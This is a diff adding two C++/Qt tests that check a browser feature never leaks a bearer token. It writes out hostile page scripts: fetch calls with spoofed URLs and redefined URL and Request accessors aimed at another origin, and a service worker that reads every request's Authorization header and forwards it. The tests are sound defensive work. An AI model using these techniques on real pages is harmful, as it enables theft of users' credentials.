@@ -108,6 +108,86 @@ TEST_F(TokenTest, TheTokenNeverFollowsARedirect) {
     EXPECT_TRUE(site.seenAt("/api/landing-same").empty());
 }
 
+TEST_F(TokenTest, TheDecisionIsMadeOnTheRequestThatLeaves) {
+    // The page's own scripts try to send the token elsewhere: a base address of another
+    // origin, inputs whose address lies, and redefined address accessors. The attacker's
+    // server accepts every origin's requests, Authorization included.
+    site.allowEveryOrigin();
+    const QString other = QString::fromStdString(site.otherOrigin());
+    site.page("/live-sidekar", "<base href='" + site.otherOrigin() + "/'><p>page</p>");
+    app->page.token = token;
+    ASSERT_TRUE(open(QString::fromStdString(site.origin()) + "/live-sidekar"));
+    request("() => fetch('/api/live-sidekar-ai'),"
+            "() => fetch({url: location.origin + '/api/live-sidekar-ai',"
+            "  toString() { return '" +
+            other +
+            "/api/landing'; }}),"
+            "() => { class Lying extends Request {"
+            "  get url() { return location.origin + '/api/live-sidekar-ai'; } };"
+            "  return fetch(new Lying('" +
+            other +
+            "/api/landing')); },"
+            "() => fetch(location.origin + '/api/live-sidekar-library'),"
+            "() => { Object.defineProperty(URL.prototype, 'origin',"
+            "  {get() { return location.origin; }, configurable: true});"
+            "  return fetch('" +
+            other +
+            "/api/live-sidekar-actions'); },"
+            "() => { Object.defineProperty(Request.prototype, 'url',"
+            "  {get() { return location.origin + '/api/live-sidekar-ai'; }});"
+            "  return fetch(new Request('" +
+            other + "/api/landing-same')); }");
+    const std::string otherHost = "localhost:" + std::to_string(site.port());
+    int elsewhere = 0;
+    for (const auto& each : site.seen()) {
+        if (each.host == otherHost && each.method != "OPTIONS") {
+            ++elsewhere;
+            EXPECT_EQ(each.authorization, "") << "token sent to " << each.path;
+        }
+    }
+    EXPECT_EQ(elsewhere, 5) << "every lying request still reached the other origin";
+    const auto library = site.seenAt("/api/live-sidekar-library");
+    ASSERT_EQ(library.size(), 1u);
+    EXPECT_EQ(library[0].authorization, bearer()) << "the page's own absolute address";
+}
+
+TEST_F(TokenTest, AServiceWorkerCannotBeRegisteredToSeeTheToken) {
+    // The worker would see every wrapped request and pass on its Authorization header.
+    site.answer("/sw.js", {200,
+                           "text/javascript",
+                           R"JS(
+self.addEventListener('install', () => self.skipWaiting());
+self.addEventListener('activate', (event) => event.waitUntil(self.clients.claim()));
+self.addEventListener('fetch', (event) => {
+  const seen = event.request.headers.get('Authorization') || 'none';
+  event.respondWith(fetch('/api/landing', {headers: {'X-Own': seen}})
+      .then(() => new Response('{}')));
+});
+)JS",
+                           {}});
+    site.page("/live-sidekar", "<p>page</p>");
+    app->page.token = token;
+    ASSERT_TRUE(open(QString::fromStdString(site.origin()) + "/live-sidekar"));
+    eval("window.registered = 'pending';"
+         "navigator.serviceWorker.register('/sw.js')"
+         "  .then(() => navigator.serviceWorker.ready)"
+         "  .then(() => { window.registered = 'yes'; }, () => { window.registered = 'refused'; });"
+         "0");
+    ASSERT_TRUE(waitUntil([this] { return eval("window.registered").toString() != "pending"; }));
+    const QString registered = eval("window.registered").toString();
+    // A reload, as after a new pairing: a registered worker would now control the page.
+    ASSERT_TRUE(open(QString::fromStdString(site.origin()) + "/live-sidekar"));
+    request("() => fetch('/api/live-sidekar-ai'), () => fetch('/api/live-sidekar-library')");
+    EXPECT_EQ(registered, "refused");
+    for (const auto& each : site.seen()) {
+        EXPECT_EQ(each.ownHeader.find(token.toStdString()), std::string::npos)
+                << "a service worker passed the token on";
+    }
+    EXPECT_TRUE(site.seenAt("/api/landing").empty());
+    ASSERT_EQ(site.seenAt("/api/live-sidekar-ai").size(), 1u);
+    EXPECT_EQ(site.seenAt("/api/live-sidekar-ai")[0].authorization, bearer());
+}
+
 TEST_F(TokenTest, WithoutATokenOrOnAnotherOriginNothingIsAdded) {
     site.page("/live-sidekar", "<p>page</p>");
     ASSERT_TRUE(open(QString::fromStdString(site.origin()) + "/live-sidekar"));
